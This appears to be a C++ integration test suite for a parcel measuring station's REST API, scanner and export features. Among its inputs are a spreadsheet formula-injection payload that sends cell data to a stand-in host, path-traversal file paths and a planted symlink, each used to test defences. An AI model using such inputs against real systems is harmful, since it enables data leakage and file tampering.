// Measurements through the real binary: taken on demand from a test core,
// stored, listed, edited, deleted and exported.

#include "fixture.h"
#include "testcore.h"
#include "wsclient.h"

#include <SQLiteCpp/Database.h>
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <pty.h>
#include <sys/stat.h>
#include <termios.h>
#include <unistd.h>
#include <csignal>

#include <boost/json.hpp>
#include <filesystem>
#include <future>
#include <regex>

namespace {

namespace fs = std::filesystem;
using fixture::Http;
using fixture::Station;
using fixture::TestCore;
using ::testing::HasSubstr;
using ::testing::Not;
using ::testing::StartsWith;
using namespace std::chrono_literals;

// The fractions are there to be cut off, not rounded: X 300.9 becomes width "300", Y 200.2 long
// "200", Z 100.7 height "100" and W 1250.5 weight "1250".
constexpr const char* kReading = R"({"X":300.9,"Y":200.2,"Z":100.7,"W":1250.5})";
// Tests that need to tell photos apart use other numbers, such as Photo(2) for a leftover and
// Photo(3) for the new one, and compare the bytes.
const std::string kPhoto = TestCore::Photo(1);

int countMeasures(const Station& st) {
  SQLite::Database db(st.Path("station.db").string());
  return db.execAndGet("SELECT count(*) FROM `mesures`").getInt();
}

boost::json::value parse(const std::string& body) { return boost::json::parse(body); }
std::string text(const boost::json::value& v) { return v.is_string() ? std::string(v.as_string()) : ""; }

class Measurement : public ::testing::Test {
 protected:
  void SetUp() override {
    // The test core stands ready before the station starts, so no request can go out before there
    // is something to answer it.
    core_ = std::make_unique<TestCore>(st_.Path("core"));
    ASSERT_TRUE(st_.Start()) << st_.Log();
    // With the scanner on, a trigger without a scanned code is refused, so the tests turn it off
    // unless they are about the scanner.
    ASSERT_TRUE(st_.SetScannerInUse(false));
  }
  // A stored record, made the way the front end makes one: trigger, then POST.
  boost::json::object storeOne() {
    // Triggers and then posts the reply back unchanged, because the save needs the temporary photo
    // path that the trigger put in it. EXPECT is used since the fatal ASSERT macros work only in
    // functions that return void; after a failed save the caller gets the error object.
    core_->SetAnswer({.response = kReading, .photo = kPhoto});
    auto taken = Http(st_.port(), "GET", "/api/mesuretrigger");
    EXPECT_EQ(taken.status, 200u) << taken.body;
    auto saved = Http(st_.port(), "POST", "/api/mesure", taken.body);
    EXPECT_EQ(saved.status, 200u) << saved.body;
    return parse(saved.body).as_object();
  }

  // Members are destroyed in reverse order, so the test core goes before the station whose folder
  // it works in.
  Station st_;
  std::unique_ptr<TestCore> core_;
};

TEST_F(Measurement, ATriggerAnsweredAtOnceGivesTheMeasurementWithATemporaryPhoto) {
  core_->SetAnswer({.response = kReading, .photo = kPhoto});
  auto r = Http(st_.port(), "GET", "/api/mesuretrigger");
  ASSERT_EQ(r.status, 200u) << r.body;
  EXPECT_EQ(r.Header("Content-Type"), "text/plain; charset=utf-8");
  auto m = parse(r.body).as_object();
  EXPECT_EQ(m["width"], "300");
  EXPECT_EQ(m["long"], "200");
  EXPECT_EQ(m["height"], "100");
  EXPECT_EQ(m["weight"], "1250");
  EXPECT_EQ(m["barcode"], "0000000000000");
  EXPECT_EQ(m["state"], "");
  EXPECT_EQ(m["deliveredto1c"], "");
  // A trigger only measures. The id comes with the POST that stores the record, which is also why
  // the table is still empty at the end.
  EXPECT_FALSE(m.contains("id"));
  std::string photo(m["photo"].as_string());
  // The name is 36 characters of hex digits and dashes, the length of a UUID written out as text.
  EXPECT_TRUE(std::regex_match(photo, std::regex(st_.Path("photos/temp").string() + "/[0-9a-f-]{36}\\.png"))) << photo;
  // The reply gives a full path while ReadFile takes one relative to the station's folder, hence
  // the conversion.
  EXPECT_EQ(st_.ReadFile(fs::path(photo).lexically_relative(st_.dir()).string()), kPhoto);
  EXPECT_THAT(core_->Requests(), ::testing::ElementsAre(R"({"COMMAND":"MEASURE"})"));
  // The watchdog takes the answer away, and nothing is restarted.
  EXPECT_TRUE(fixture::Eventually([&] { return !fs::exists(st_.Path("core/response.json")); }, 3s));
  EXPECT_EQ(countMeasures(st_), 0);
}

TEST_F(Measurement, ATriggerClearsALeftoverAnswerAndPhotoFirst) {
  TestCore::WriteAtomically(st_.Path("core/response.json"), R"({"X":1,"Y":1,"Z":1,"W":1})");
  TestCore::WriteAtomically(st_.Path("core/photo.png"), TestCore::Photo(2));
  st_.WriteFile("photos/temp/stale.png", "stale");
  // The delay leaves the old answer alone in the folder for a while. If the trigger did not clear
  // it first, the weight would come out as 1 instead of 1250.
  core_->SetAnswer({.response = kReading, .delay = 300ms, .photo = TestCore::Photo(3)});
  auto r = Http(st_.port(), "GET", "/api/mesuretrigger");
  ASSERT_EQ(r.status, 200u) << r.body;
  auto m = parse(r.body).as_object();
  EXPECT_EQ(m["weight"], "1250");
  std::string photo(m["photo"].as_string());
  EXPECT_EQ(st_.ReadFile(fs::path(photo).lexically_relative(st_.dir()).string()), TestCore::Photo(3));
  EXPECT_FALSE(fs::exists(st_.Path("photos/temp/stale.png")));
}

TEST_F(Measurement, IncompleteOrUndecodableAnswersSayTheCoreDidNotMeasure) {
  constexpr const char* kNotMeasured = R"({"error_field_name":["the core did not measure the parcel"]})";
  // The first case has an X of 0.5, which is 0 once cut to a whole number; the second has no W,
  // and the last has text where a number belongs. The empty answer gets the same "Mesure error" as
  // a core that stays silent.
  struct Case {
    std::string response;
    const char* reply;
  } cases[] = {{R"({"X":0.5,"Y":200,"Z":100,"W":1250})", kNotMeasured},
               {R"({"X":300,"Y":200,"Z":100})", kNotMeasured},
               {"this is not JSON", kNotMeasured},
               // An empty answer file holds no more than no file at all.
               {"", R"({"error_field_name":["Mesure error"]})"},
               {R"({"X":"300"})", kNotMeasured}};
  for (const auto& c : cases) {
    SCOPED_TRACE(c.response);
    core_->SetAnswer({.response = c.response, .photo = kPhoto});
    auto r = Http(st_.port(), "GET", "/api/mesuretrigger");
    EXPECT_EQ(r.status, 500u);
    EXPECT_EQ(r.body, c.reply);
  }
  EXPECT_THAT(st_.Log(), HasSubstr("Unable to marshal item :"));
}

TEST_F(Measurement, ATriggerWithTheScannerOnAndNothingScannedSaysSoAndCopiesNoPhoto) {
  ASSERT_TRUE(st_.SetScannerInUse(true));
  core_->SetAnswer({.response = kReading, .photo = kPhoto});
  st_.WriteFile("photos/temp/stale.png", "stale");
  auto r = Http(st_.port(), "GET", "/api/mesuretrigger");
  EXPECT_EQ(r.status, 500u);
  EXPECT_EQ(r.body, R"({"error_field_name":["no barcode scanned"]})");
  // Empty means two things here: the stale file was cleared, and the core's photo was not copied
  // in.
  EXPECT_TRUE(fs::is_empty(st_.Path("photos/temp")));
  // The refusal does not spare the core: the request was still sent, once.
  EXPECT_EQ(core_->Requests().size(), 1u);
}

TEST_F(Measurement, ATriggerWhosePhotoCannotBeKeptSaysTheMeasurementWasNotSaved) {
  // The temporary photo folder is no folder: the copy of the core's photo has nowhere to go.
  fs::remove_all(st_.Path("photos/temp"));
  st_.WriteFile("photos/temp", "not a folder");
  core_->SetAnswer({.response = kReading, .photo = kPhoto});
  auto r = Http(st_.port(), "GET", "/api/mesuretrigger");
  EXPECT_EQ(r.status, 500u);
  EXPECT_EQ(r.body, R"({"error_field_name":["the measurement could not be saved"]})");
  EXPECT_THAT(st_.Log(), HasSubstr("Unable to create file "));
}

// The watchdog's rule at the station's own pace; its other cases run in-process
// (exchange_test.cpp) with short timings.
TEST_F(Measurement, ASilentCoreIsRestartedAboutSeventeenSecondsAfterTheRequest) {
  core_->SetAnswer({});
  // Both durations below count from this moment, just before the request: the client has its error
  // after more than 2.5 s, and the restart comes after more than 15 s.
  auto start = std::chrono::steady_clock::now();
  auto r = Http(st_.port(), "GET", "/api/mesuretrigger");
  EXPECT_EQ(r.status, 500u);
  EXPECT_EQ(r.body, R"({"error_field_name":["Mesure error"]})");
  auto answered = std::chrono::steady_clock::now() - start;
  EXPECT_GT(answered, 2500ms);
  // Watches the recorded calls for the restart command. The 25 s run from the reply and are only
  // the limit for giving up; the check after this one sets the lower bound, so a restart that
  // comes too early fails as well.
  ASSERT_TRUE(fixture::Eventually(
      [&] {
        auto calls = st_.Calls();
        return std::find(calls.begin(), calls.end(), "systemctl restart core") != calls.end();
      },
      25s));
  auto restarted = std::chrono::steady_clock::now() - start;
  EXPECT_GT(restarted, 15s);
  EXPECT_THAT(st_.Log(), HasSubstr("Unable to read file  : Error: service unavaliable"));
  EXPECT_THAT(st_.Log(), HasSubstr("No response from core, restarting"));
}

TEST_F(Measurement, StoringATriggeredMeasurementFilesItsPhotoUnderTheId) {
  auto first = storeOne();
  EXPECT_EQ(first["id"], 1);
  EXPECT_EQ(text(first["photo"]), st_.Path("photos/1.png").string());
  EXPECT_EQ(st_.ReadFile("photos/1.png"), kPhoto);
  // The temporary folder is empty, so the photo was moved under the record's id, not copied.
  EXPECT_TRUE(fs::is_empty(st_.Path("photos/temp")));
  auto second = storeOne();
  EXPECT_EQ(second["id"], 2);

  auto list = Http(st_.port(), "GET", "/api/mesure");
  ASSERT_EQ(list.status, 200u);
  auto arr = parse(list.body).as_array();
  ASSERT_EQ(arr.size(), 2u);
  EXPECT_EQ(arr[0].as_object().at("id"), 1);
  // The three spellings must reach the same record: a plain number, capitals with a final slash,
  // and leading zeros, where 002 reads as 2.
  for (auto path : {"/api/mesure/2", "/API/MESURE/2/", "/api/mesure/002"}) {
    auto one = Http(st_.port(), "GET", path);
    ASSERT_EQ(one.status, 200u) << path;
    EXPECT_EQ(parse(one.body).as_array().size(), 1u);
  }
  auto last = Http(st_.port(), "GET", "/api/mesurelast");
  EXPECT_EQ(last.status, 200u);
  EXPECT_EQ(parse(last.body).as_object().at("id"), 2);
}

TEST_F(Measurement, RestEdgeCases) {
  // These run while the table is empty. The PUT with a barcode names 5 in its path but no id in
  // its body, and fails for want of a condition, because the body's id picks the record. Note that
  // mesurelast answers in plain text where its neighbours send JSON.
  struct Case {
    std::string method, target, body;
    unsigned status;
    std::string reply;
  } empty[] = {
      {"GET", "/api/mesure", "", 200, "[]"},
      {"GET", "/api/mesure/5", "", 500, R"({"error_field_name":["record not found"]})"},
      {"GET", "/api/mesure/abc", "", 500, R"({"error_field_name":["record not found"]})"},
      {"GET", "/api/mesurelast", "", 500, "record not found"},
      {"DELETE", "/api/mesure/5", "", 500, R"({"error_field_name":["No row affected"]})"},
      {"PUT", "/api/mesure/5", "{}", 404, "Not Found"},
      {"PUT", "/api/mesure", "{}", 405, "Cannot PUT /api/mesure"},
      {"PUT", "/api/mesure/5", R"({"barcode":"X"})", 500, R"({"error_field_name":["WHERE conditions required"]})"},
      {"GET", "/api/mesurecsv", "", 200,
       "state,error,uid,barcode,time,weight,length,height,width,photo,deliveredto1c\n"},
  };
  for (const auto& c : empty) {
    SCOPED_TRACE(c.method + " " + c.target);
    auto r = Http(st_.port(), c.method, c.target, c.body);
    EXPECT_EQ(r.status, c.status);
    EXPECT_EQ(r.body, c.reply);
  }

  // Bodies the reader refuses store nothing.
  for (std::string body : {R"({"weight":1250})", "not json", R"({"id":"x"})", R"({"id":-1})", "[]",
                           R"({"weight":"99999999999999999999"})", R"({"barcode":7})"}) {
    SCOPED_TRACE(body);
    auto r = Http(st_.port(), "POST", "/api/mesure", body);
    EXPECT_EQ(r.status, 500u);
    // Only the start of the reply is fixed, as the rest depends on what the reader objected to.
    EXPECT_THAT(r.body, StartsWith(R"({"error_field_name":[)"));
  }
  EXPECT_EQ(countMeasures(st_), 0);

  // Without a photo of the station's temporary folder nothing is stored, and
  // nothing is moved.
  st_.WriteFile("keep.txt", "keep");
  // In turn: no photo at all, a relative path out of the folder, a path that begins with the
  // temporary folder but climbs back out to keep.txt, and the folder itself. Comparing only the
  // beginning of the path would let the third one through.
  for (std::string body :
       {std::string(R"({"barcode":"B1","weight":"5","mesuretime":"then"})"), std::string(R"({"photo":"../keep.txt"})"),
        R"({"photo":")" + st_.Path("photos/temp/../../keep.txt").string() + R"("})",
        R"({"photo":")" + st_.Path("photos/temp").string() + R"("})"}) {
    SCOPED_TRACE(body);
    auto r = Http(st_.port(), "POST", "/api/mesure", body);
    EXPECT_EQ(r.status, 500u);
    EXPECT_EQ(r.body, R"({"error_field_name":["photo is not a file in the temporary photo folder"]})");
  }
  EXPECT_EQ(countMeasures(st_), 0);
  EXPECT_EQ(st_.ReadFile("keep.txt"), "keep");
  // Had the folder itself been taken for a photo, filing it would have moved it away.
  EXPECT_TRUE(fs::is_directory(st_.Path("photos/temp")));

  // With the photo of a measurement taken on demand, "mesuretime" from the body is kept.
  core_->SetAnswer({.response = kReading, .photo = kPhoto});
  auto taken = parse(Http(st_.port(), "GET", "/api/mesuretrigger").body).as_object();
  // Only the time is changed. The photo path stays as the trigger gave it, or the save would be
  // refused like those above.
  taken["mesuretime"] = "then";
  ASSERT_EQ(Http(st_.port(), "POST", "/api/mesure", boost::json::serialize(taken)).status, 200u);
  EXPECT_EQ(parse(Http(st_.port(), "GET", "/api/mesure/1").body).as_array().at(0).as_object()["mesuretime"], "then");

  // PUT addresses the body's id, not the path's, and answers what it was given.
  auto put = Http(st_.port(), "PUT", "/api/mesure/99", R"({"id":1,"barcode":"X1"})");
  EXPECT_EQ(put.status, 200u);
  // The reply is built from the body, not from the row: the weight and photo that record 1 holds
  // do not appear in it.
  EXPECT_EQ(put.body, R"({"state":"","id":1,"barcode":"X1","deliveredto1c":""})");
  EXPECT_EQ(parse(Http(st_.port(), "GET", "/api/mesure/1").body).as_array().at(0).as_object()["barcode"], "X1");
  auto badPut = Http(st_.port(), "PUT", "/api/mesure/1", "{broken");
  EXPECT_EQ(badPut.status, 500u);

  // DELETE twice.
  EXPECT_EQ(Http(st_.port(), "DELETE", "/api/mesure/1").body, "OK");
  // The first DELETE took the row, so the second finds none and reports that as an error.
  auto again = Http(st_.port(), "DELETE", "/api/mesure/1");
  EXPECT_EQ(again.status, 500u);
  EXPECT_EQ(again.body, R"({"error_field_name":["No row affected"]})");
}

TEST_F(Measurement, TheCsvExportQuotesFieldsAndHonoursRanges) {
  storeOne();
  // The backslashes are JSON escapes, so the stored barcode is a,"b". In the export it stands in
  // quotes with its own quotes doubled, after an empty state, an empty error and the uid 1.
  ASSERT_EQ(Http(st_.port(), "PUT", "/api/mesure/1", R"({"id":1,"barcode":"a,\"b\""})").status, 200u);
  auto csv = Http(st_.port(), "GET", "/api/mesurecsv");
  ASSERT_EQ(csv.status, 200u);
  EXPECT_EQ(csv.Header("Content-Type"), "text/csv; charset=utf-8");
  EXPECT_EQ(csv.Header("Content-Disposition"), R"(attachment; filename="mesure.csv")");
  std::string header = "state,error,uid,barcode,time,weight,length,height,width,photo,deliveredto1c\n";
  ASSERT_THAT(csv.body, StartsWith(header + ",,1,\"a,\"\"b\"\"\","));
  // Measured on demand, so posted to the ERP, which is not there.
  EXPECT_THAT(csv.body, HasSubstr(",1250,200,100,300," + st_.Path("photos/1.png").string() + ",ERR\n"));
  // The export is also kept as a file in the station's folder, byte for byte what the client
  // received.
  EXPECT_EQ(st_.ReadFile("mesure.csv"), csv.body);

  auto one = Http(st_.port(), "GET", "/api/mesurecsv/1");
  // With a single record stored, the export of record 1 and the export of everything are the same
  // text.
  EXPECT_EQ(one.body, csv.body);
  auto missing = Http(st_.port(), "GET", "/api/mesurecsv/9");
  EXPECT_EQ(missing.status, 500u);

  // Both ends of a byte range are included, so 0-4 means five bytes, the word "state".
  auto part = Http(st_.port(), "GET", "/api/mesurecsv", "", {{"Range", "bytes=0-4"}});
  EXPECT_EQ(part.status, 206u);
  EXPECT_EQ(part.body, "state");
  EXPECT_EQ(part.Header("Content-Disposition"), R"(attachment; filename="mesure.csv")");
}

TEST_F(Measurement, TheCsvExportDefusesFormulasAndFollowsNoLinkAtItsPath) {
  storeOne();
  // The escaped quotes belong to the JSON body that this text is put into; the stored barcode has
  // plain ones.
  std::string formula = R"x(=HYPERLINK(\"http://x/?\"&D3,\"open\"))x";
  ASSERT_EQ(Http(st_.port(), "PUT", "/api/mesure/1", R"({"id":1,"barcode":")" + formula + R"("})").status, 200u);
  auto csv = Http(st_.port(), "GET", "/api/mesurecsv");
  ASSERT_EQ(csv.status, 200u);
  // The apostrophe before the equals sign makes a spreadsheet take the cell as text, not as a
  // formula. The x in the raw string's delimiter is needed because the expected text itself
  // contains a closing bracket followed by a quote.
  EXPECT_THAT(csv.body, HasSubstr(R"x(,,1,"'=HYPERLINK(""http://x/?""&D3,""open"")",)x"));
  EXPECT_THAT(csv.body, HasSubstr(",1250,200,100,300,"));

  // A link planted at the export's path: its target stays as it was, and the
  // export is still sent, only not kept in the file.
  st_.WriteFile("victim", "precious");
  // The export above left a regular file at this path, and create_symlink fails where something
  // already exists.
  fs::remove(st_.Path("mesure.csv"));
  fs::create_symlink(st_.Path("victim"), st_.Path("mesure.csv"));
  auto linked = Http(st_.port(), "GET", "/api/mesurecsv");
  EXPECT_EQ(linked.status, 200u);
  EXPECT_EQ(linked.body, csv.body);
  EXPECT_EQ(st_.ReadFile("victim"), "precious");
  EXPECT_TRUE(fs::is_symlink(st_.Path("mesure.csv")));
  // This is the system's text for ELOOP, which Linux gives when a file is opened without following
  // links and the path turns out to be one.
  EXPECT_THAT(st_.Log(), HasSubstr("Unable to create file  : open " + st_.Path("mesure.csv").string() +
                                   ": too many levels of symbolic links"));

  // Nor a FIFO, which would hold the export for ever.
  fs::remove(st_.Path("mesure.csv"));
  // Opening a FIFO for writing normally waits until somebody reads from it, and nobody does here,
  // so an export that opened it that way would never answer.
  ASSERT_EQ(::mkfifo(st_.Path("mesure.csv").c_str(), 0644), 0);
  EXPECT_EQ(Http(st_.port(), "GET", "/api/mesurecsv").body, csv.body);
  fs::remove(st_.Path("mesure.csv"));
  EXPECT_EQ(Http(st_.port(), "GET", "/api/mesurecsv").status, 200u);
  // With the path free again the export is kept as before, in a new file with mode 0644.
  EXPECT_EQ(st_.ReadFile("mesure.csv"), csv.body);
  EXPECT_EQ(fs::status(st_.Path("mesure.csv")).permissions() & fs::perms::all,
            fs::perms::owner_read | fs::perms::owner_write | fs::perms::group_read | fs::perms::others_read);
}

TEST_F(Measurement, ConcurrentTriggersAndSavesKeepTheHistoryBound) {
  // SetUp has already started the station with a history of 100, so it is stopped, given the limit
  // of 3 and started again.
  st_.Stop();
  st_.appConfig =
      std::regex_replace(st_.appConfig, std::regex("MesurementHistorySize = 100"), "MesurementHistorySize = 3");
  ASSERT_TRUE(st_.Start());
  core_->SetAnswer({.response = kReading, .photo = kPhoto});
  std::vector<std::future<void>> clients;
  // Four clients make five rounds each, so at most 20 triggered measurements are saved. The direct
  // posts have no photo and are refused, so they add load but no rows.
  for (int c = 0; c < 4; ++c)
    clients.push_back(std::async(std::launch::async, [&] {
      for (int i = 0; i < 5; ++i) {
        auto taken = Http(st_.port(), "GET", "/api/mesuretrigger");
        if (taken.status == 200) Http(st_.port(), "POST", "/api/mesure", taken.body);
        Http(st_.port(), "POST", "/api/mesure", R"({"barcode":"direct"})");
      }
    }));
  // get waits for the client and throws again whatever its thread threw, so an error there is not
  // lost.
  for (auto& f : clients) f.get();
  // The limit is set to 3 and up to 4 rows are accepted. The lower bound catches a run in which
  // nothing was stored at all.
  EXPECT_LE(countMeasures(st_), 4);
  EXPECT_GE(countMeasures(st_), 1);
}

// A pseudo-terminal standing in for the scanner, raw from the start so that no
// line discipline reshapes what the test writes.
struct Pty {
  // A descriptor of -1 means closed, so Close can run more than once, from a test and again from
  // the destructor, without closing a number that has since been given to another file.
  int master = -1, slave = -1;
  std::string name;
  Pty() {
    char buf[256];
    termios raw{};
    ::cfmakeraw(&raw);
    // If no terminal can be opened the name stays empty, and the test checks for that before it
    // links to it.
    if (::openpty(&master, &slave, buf, &raw, nullptr) == 0) name = buf;
  }
  ~Pty() { Close(); }
  void Close() {
    if (master >= 0) ::close(master);
    if (slave >= 0) ::close(slave);
    master = slave = -1;
  }
  // A short write counts as a failure. The fatal assertion leaves only this function, so the
  // calling test carries on after it.
  void Write(std::string_view s) const { ASSERT_EQ(::write(master, s.data(), s.size()), (ssize_t)s.size()); }
};

// Waits for the scanner task to open its port, seen from the log after `from`.
bool waitForOpenPort(const Station& st, std::size_t from) {
  // Looks at the last opening logged since the given position and accepts it only if no opening or
  // read error follows it. An error before that opening does not count, so a port that fails at
  // first and is then opened again passes.
  return fixture::Eventually(
      [&] {
        std::string log = st.Log().substr(from);
        auto at = log.rfind("Scanner: opening com port\n");
        return at != std::string::npos && log.find("opening com port, error", at) == std::string::npos &&
               log.find("read data error", at) == std::string::npos;
      },
      10s);
}

TEST_F(Measurement, TheScannerGivesTheLastCodeToOneMeasurement) {
  auto pty = std::make_unique<Pty>();
  ASSERT_FALSE(pty->name.empty());
  fs::create_symlink(pty->name, st_.Path("scanner"));
  // The position is taken before the scanner is turned on, so the opening that this causes cannot
  // be missed.
  std::size_t from = st_.Log().size();
  ASSERT_TRUE(st_.SetScannerInUse(true));
  ASSERT_TRUE(waitForOpenPort(st_, from)) << st_.Log();
  // The log line tells that the opening has begun, not that it is done, so the port gets a moment
  // to be ready.
  std::this_thread::sleep_for(300ms);
  core_->SetAnswer({.response = kReading, .photo = kPhoto});

  pty->Write("12345\r");
  // The log shows the bytes in hex: 31 to 35 are the digits 1 to 5 and 0d is the carriage return.
  // Triggering before this line appears could find no code yet.
  ASSERT_TRUE(st_.WaitForLog("Scanner: read data:  31323334350d", 10s)) << st_.Log();
  auto first = Http(st_.port(), "GET", "/api/mesuretrigger");
  ASSERT_EQ(first.status, 200u) << first.body;
  EXPECT_EQ(text(parse(first.body).as_object()["barcode"]), "12345");
  EXPECT_EQ(Http(st_.port(), "GET", "/api/mesuretrigger").status, 500u);  // one scan, one measurement

  pty->Write("123");
  // Waiting between the two writes keeps them from arriving in one read. The pieces are not
  // joined: the measurement gets "45" from the last one, not "12345".
  ASSERT_TRUE(st_.WaitForLog("read data:  313233\n", 5s));
  pty->Write("45\r");
  ASSERT_TRUE(st_.WaitForLog("read data:  34350d", 5s));
  auto second = Http(st_.port(), "GET", "/api/mesuretrigger");
  EXPECT_EQ(text(parse(second.body).as_object()["barcode"]), "45");

  // The port goes away and comes back. The new terminal may get the old one's
  // name, and the station may then open it again before the link is renewed,
  // so the wait counts every opening since the loss.
  from = st_.Log().size();
  // Destroying the Pty closes both of its ends, which the station notices as a read error.
  pty.reset();
  ASSERT_TRUE(st_.WaitForLog("Scanner: read data error:", 5s)) << st_.Log();
  pty = std::make_unique<Pty>();
  fs::remove(st_.Path("scanner"));
  fs::create_symlink(pty->name, st_.Path("scanner"));
  ASSERT_TRUE(waitForOpenPort(st_, from)) << st_.Log();
  std::this_thread::sleep_for(300ms);
  pty->Write("777\r");
  ASSERT_TRUE(st_.WaitForLog("read data:  3737370d", 10s)) << st_.Log();
  EXPECT_EQ(text(parse(Http(st_.port(), "GET", "/api/mesuretrigger").body).as_object()["barcode"]), "777");
}

// systemd's stop: the save in hand finishes whole, front ends hear 1001 "going
// away", and the process ends by itself with status 0.
TEST_F(Measurement, AStopDuringASaveLeavesTheRecordWholeAndExitsZero) {
  const std::string photo = TestCore::Photo(4, 2000, 1500);  // large enough that filing it takes a while
  core_->SetAnswer({.response = kReading, .photo = photo});
  auto taken = Http(st_.port(), "GET", "/api/mesuretrigger");
  ASSERT_EQ(taken.status, 200u) << taken.body;
  // The front end connects before the stop, so there is an open connection to be told about it.
  wsclient::Client front(st_.port());

  // The POST runs in its own thread because it blocks until the save is over, while the signal has
  // to be sent in the middle of it.
  auto saving = std::async(std::launch::async, [&] { return Http(st_.port(), "POST", "/api/mesure", taken.body); });
  // The filing has begun when a file other than the temporary folder shows.
  auto filing = [&] {
    for (const auto& e : fs::directory_iterator(st_.Path("photos")))
      if (e.path().filename() != "temp") return true;
    return false;
  };
  ASSERT_TRUE(fixture::Eventually(filing, 5s));
  // SIGTERM can be handled, so the station gets the chance to finish its work. Stop() would not do
  // here, as it kills outright.
  ASSERT_EQ(::kill(st_.pid(), SIGTERM), 0);

  // An empty result means that the process had not ended after 10 s, which is a failure apart from
  // ending with the wrong status.
  auto status = st_.WaitExit(10s);
  ASSERT_TRUE(status.has_value()) << st_.Log();
  EXPECT_EQ(*status, 0) << st_.Log();
  EXPECT_TRUE(front.EndsWithin(2s));
  EXPECT_EQ(front.CloseCode(), 1001u);
  // Only the end of the request matters, so its reply is not looked at. The record and the photo
  // are what must be whole.
  saving.wait();

  ASSERT_EQ(countMeasures(st_), 1);
  EXPECT_EQ(st_.ReadFile("photos/1.png"), photo);
  EXPECT_THAT(st_.Log(), HasSubstr("Stopping on Terminated"));
}

}  // namespace
